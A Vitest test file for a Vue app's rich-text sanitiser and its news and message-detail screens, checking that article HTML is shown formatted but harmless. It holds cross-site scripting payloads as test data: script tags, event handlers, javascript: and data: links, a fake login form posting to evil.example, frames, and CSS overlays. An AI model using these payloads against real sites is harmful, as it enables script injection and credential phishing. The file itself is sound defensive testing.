import { describe, it, expect, vi, beforeEach } from 'vitest'

const article = vi.hoisted(() => ({ reply: undefined as unknown }))
vi.mock('@/api/catalogue', () => import('../fakes/catalogue').then((m) => m.catalogue))
vi.mock('@/platform/navigation', async (importOriginal) => ({
  ...(await importOriginal<typeof import('@/platform/navigation')>()),
  setNavigationBarTitle: vi.fn(),
}))

import { getNewsDetail } from '@/api/catalogue'
import { setNavigationBarTitle } from '@/platform/navigation'
import { htmlToText, sanitizeHtml } from '@/utils/richText'
import News from '@/pages/news/index.vue'
import MessageDetail from '@/pages/notice/detail.vue'
import { mountPage, settle } from '../stack'

declare global {
  interface Window {
    __qdHostile?: number
  }
}

// Each piece, if it ran, would count itself in window.__qdHostile.
const HOSTILE =
  '<p>展会<b>3月15日</b> "开幕" a=1&amp;b=2</p>' +
  '<img src="x" onerror="window.__qdHostile=(window.__qdHostile||0)+1">' +
  '<script>window.__qdHostile=(window.__qdHostile||0)+1</script>' +
  '<a href="javascript:window.__qdHostile=1">链接</a>' +
  '<div onclick="window.__qdHostile=1">点我</div>'

function expectHarmless(root: Element): void {
  expect(root.querySelector('script')).toBeNull()
  expect(root.querySelectorAll('[onerror], [onclick], [onload]')).toHaveLength(0)
  expect(root.querySelector('a')?.getAttribute('href') ?? '').not.toMatch(/javascript:/i)
  root.querySelectorAll('div, img, a').forEach((el) => (el as HTMLElement).click())
  expect(window.__qdHostile).toBeUndefined()
}

beforeEach(() => {
  delete window.__qdHostile
  vi.mocked(getNewsDetail).mockImplementation(async () => article.reply as Awaited<ReturnType<typeof getNewsDetail>>)
})

describe('sanitising rich text', () => {
  it('keeps markup and removes scripts, handlers and script addresses', () => {
    const out = sanitizeHtml(HOSTILE)
    expect(out).toContain('<b>3月15日</b>')
    expect(out).toContain('<img src="x">')
    expect(out).not.toMatch(/<script|onerror|onclick|javascript:/i)
  })

  it.each([[undefined], [null], [42], [{}], ['']])('%j gives the empty text', (v) => {
    expect(sanitizeHtml(v)).toBe(v === 42 ? '42' : '')
  })

  it('reads rich text as plain words for previews', () => {
    expect(htmlToText('<p>内容 <b>加粗</b> &amp; "引号" a=b</p><script>x()</script>')).toBe('内容 加粗 & "引号" a=b')
    expect(htmlToText('价格 < 100 元')).toBe('价格 < 100 元')
  })
})

// Each leaves nothing that could act, pass for the app's own controls or lie over the app.
describe('one sanitiser setting for every rich text', () => {
  const CONTROLS = 'form, input, button, select, textarea, option, iframe, frame, object, embed, style, dialog, script'

  function shown(html: string): HTMLElement {
    const root = document.createElement('div')
    root.innerHTML = sanitizeHtml(html)
    return root
  }

  it.each([
    ['a login form with a password input', '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input type="password" name="pw"><button type="submit">登录</button></form>', '请重新登录'],
    ['a select and a text area', '<select><option>一</option></select><textarea>备注</textarea>', '备注'],
    ['an overlay fixed over the page', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">系统维护</div>', '系统维护'],
    ['a sticky banner', '<p style="color:red; position: sticky; top:0">置顶</p>', '置顶'],
    ['an absolute box in capitals, important', '<div style="POSITION:ABSOLUTE !important;top:0">盖住</div>', '盖住'],
    ['a position hidden behind an escape', '<div style="posi\\74ion: fixed">转义</div>', '转义'],
    ['a position split by a comment', '<div style="position/**/: fixed">注释</div>', '注释'],
    ["the app's own full-screen class", '<div class="qd-splash van-overlay">类名</div>', '类名'],
    ['a style sheet', '<style>.qd-app{display:none}</style><p>样式</p>', '样式'],
    ['an open dialog', '<dialog open>对话框</dialog>', '对话框'],
    ['a frame', '<iframe srcdoc="<script>parent.x=1</script>"></iframe><p>框</p>', '框'],
    ['an object and an embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><p>插件</p>', '插件'],
    ['a script address link', '<a href="javascript:window.__qdHostile=1">点我</a>', '点我'],
    ['a data address link', '<a href="data:text/html,<script>alert(1)</script>">数据</a>', '数据'],
    ['a link that opens a new window', '<a href="https://e.example.com" target="_blank">新窗口</a>', '新窗口'],
    ['a picture that runs code when it fails', '<img src="x" onerror="window.__qdHostile=1"><p>图</p>', '图'],
  ])('%s', (_name, payload, text) => {
    const root = shown(payload)
    expect(root.querySelectorAll(CONTROLS)).toHaveLength(0)
    expect(root.querySelectorAll('[class], [target], [srcdoc], [onerror], [action]')).toHaveLength(0)
    expect(root.innerHTML).not.toMatch(/fixed|sticky|absolute|\\7[34]|javascript:|data:/i)
    for (const a of root.querySelectorAll('a[href]')) expect(a.getAttribute('href')).toMatch(/^https:\/\//)
    expect(root.textContent).toContain(text)
    root.querySelectorAll('*').forEach((el) => (el as HTMLElement).click())
    expect(window.__qdHostile).toBeUndefined()
  })

  it.each([
    ['a table', '<table><tbody><tr><th>型号</th><td>SY75</td></tr></tbody></table>', 'table td', 'SY75'],
    ['bold and strong', '<p><b>加粗</b><strong>强调</strong></p>', 'strong', '强调'],
    ['a picture', '<img src="https://cdn.example.com/a.png" alt="图" width="300">', 'img[src="https://cdn.example.com/a.png"][width="300"]', ''],
    ['a colour', '<span style="color: rgb(255, 0, 0); font-size: 18px">红字</span>', 'span[style*="color"][style*="font-size"]', '红字'],
    ['the default position', '<span style="position: static; color: blue">蓝字</span>', 'span[style*="static"][style*="color"]', '蓝字'],
    ['margins that only make room', '<p style="margin: 10px auto; margin-left: 2em; color: red">留白</p>', 'p[style*="margin"][style*="color"]', '留白'],
    ['a web link', '<a href="https://e.example.com/a?b=1">网页</a>', 'a[href="https://e.example.com/a?b=1"]', '网页'],
    ['an in-app link', '<a href="/pages/notice/index">消息</a>', 'a[href="/pages/notice/index"]', '消息'],
    ['lists and line breaks', '<ul><li>一</li><li>二<br>三</li></ul>', 'ul li br', ''],
  ])('keeps %s', (_name, html, selector, text) => {
    const root = shown(html)
    const el = root.querySelector(selector)
    expect(el).not.toBeNull()
    expect(root.textContent).toContain(text)
  })

  // A message moved up or sideways lies over its own title and time.
  it.each([
    ['a relative position with offsets', '<p style="position: relative; top: -40px; left: 10px">挪动</p>'],
    ['offsets alone', '<p style="inset: -10px 0 0 0; bottom: 5px; right: 1px">偏移</p>'],
    ['a transform', '<div style="transform: translateY(-60px) scale(2)">上移</div>'],
    ['the single transform properties', '<div style="translate: 0 -60px; rotate: 10deg; scale: 3">单独</div>'],
    ['a negative top margin', '<div style="margin-top: -80px">负边距</div>'],
    ['a negative margin in the shorthand', '<div style="margin: 0 0 0 -10px">简写</div>'],
    ['a computed margin', '<div style="margin-top: calc(0px - 40px)">计算</div>'],
    ['a negative margin, important', '<div style="MARGIN-LEFT: -1EM !important">重要</div>'],
    ['an offset behind an escape', '<div style="\\74op: -40px">转义</div>'],
  ])('takes out %s', (_name, payload) => {
    const root = shown(payload)
    const el = root.firstElementChild as HTMLElement
    expect(el.textContent!.length).toBeGreaterThan(0)
    const style = el.getAttribute('style') ?? ''
    expect(style).not.toMatch(/position|transform|translate|rotate|scale|-\s*\d|calc|\\/i)
    const properties = style.split(';').map((d) => d.split(':')[0].trim().toLowerCase())
    expect(properties.filter((p) => /^(top|left|right|bottom|inset)/.test(p))).toEqual([])
  })

  it('takes only the positioning out of a style and keeps the rest', () => {
    const span = shown('<span style="color: red; position: fixed; font-weight: bold">字</span>').querySelector('span')!
    expect(span.style.color).toBe('red')
    expect(span.style.fontWeight).toBe('bold')
    expect(span.getAttribute('style')).not.toMatch(/position/)
  })
})

describe('news article screen', () => {
  it('shows the article formatted, retitles the bar, and runs nothing from the content', async () => {
    article.reply = { code: 0, kelNews: { title: '行业快讯', createTime: '2025-06-20 10:30:00', content: HOSTILE } }
    const { wrapper } = await mountPage(News, { id: '2' })
    await settle()
    expect(getNewsDetail).toHaveBeenCalledWith('2')
    expect(setNavigationBarTitle).toHaveBeenCalledWith('行业快讯')
    expect(wrapper.find('.news__title').text()).toBe('行业快讯')
    expect(wrapper.find('.news__time').text()).toBe('2025-06-20 10:30:00')
    const content = wrapper.find('.news__content')
    expect(content.find('b').text()).toBe('3月15日')
    expect(content.text()).toContain('"开幕" a=1&b=2')
    expectHarmless(content.element)
  })

  it('stays empty with the empty bar title when the article cannot be had', async () => {
    vi.mocked(getNewsDetail).mockRejectedValueOnce({ code: 500, msg: '资讯不存在' })
    const { wrapper } = await mountPage(News, { id: '99' })
    await settle()
    expect(wrapper.text()).toBe('')
    expect(setNavigationBarTitle).not.toHaveBeenCalled()
  })

  it('a reply after the screen was left changes nothing', async () => {
    type Reply = Awaited<ReturnType<typeof getNewsDetail>>
    let answer: (v: Reply) => void = () => {}
    vi.mocked(getNewsDetail).mockReturnValueOnce(new Promise<Reply>((r) => (answer = r)))
    const { unload } = await mountPage(News, { id: '1' })
    unload()
    answer({ code: 0, kelNews: { title: '迟到', content: '' } })
    await settle()
    expect(setNavigationBarTitle).not.toHaveBeenCalled()
  })
})

describe('message detail screen', () => {
  const info = (record: unknown) => encodeURIComponent(JSON.stringify(record))

  it('shows title, time and the content formatted, and runs nothing from it', async () => {
    const { wrapper } = await mountPage(MessageDetail, { info: info({ title: '平台公告', createTime: '2025-06-01', content: HOSTILE, module: 9 }) })
    expect(wrapper.find('.notice-detail__title').text()).toBe('平台公告')
    expect(wrapper.find('.notice-detail__time').text()).toBe('发布时间: 2025-06-01')
    const content = wrapper.find('.notice-detail__content')
    expect(content.find('b').text()).toBe('3月15日')
    expectHarmless(content.element)
  })

  it('leaves the rich-text display out when there is no content', async () => {
    const { wrapper } = await mountPage(MessageDetail, { info: info({ title: '无内容', createTime: '2025-06-01' }) })
    expect(wrapper.find('.notice-detail__title').text()).toBe('无内容')
    expect(wrapper.find('.notice-detail__content').exists()).toBe(false)
  })

  it.each([
    ['no info', undefined],
    ['empty info', ''],
    ['cut-off JSON', encodeURIComponent('{"title":"半')],
    ['a malformed escape', '%7B%22title%22%3A%E0%A4%A'],
    ['JSON that is no record', info([1, 2])],
    ['a bare number', info(42)],
    ['null', info(null)],
    ['text that was never encoded', '{"title":"x"'],
  ])('%s shows an empty screen', async (_name, value) => {
    const { wrapper } = await mountPage(MessageDetail, value === undefined ? {} : { info: value })
    expect(wrapper.text()).toBe('')
  })

  it('fields of the wrong type show as nothing rather than breaking the screen', async () => {
    const { wrapper } = await mountPage(MessageDetail, { info: info({ title: { a: 1 }, createTime: 20250601, content: ['<b>x</b>'] }) })
    expect(wrapper.find('.notice-detail__title').text()).toBe('')
    expect(wrapper.find('.notice-detail__time').text()).toBe('发布时间: 20250601')
    expect(wrapper.find('.notice-detail__content').exists()).toBe(false)
  })
})
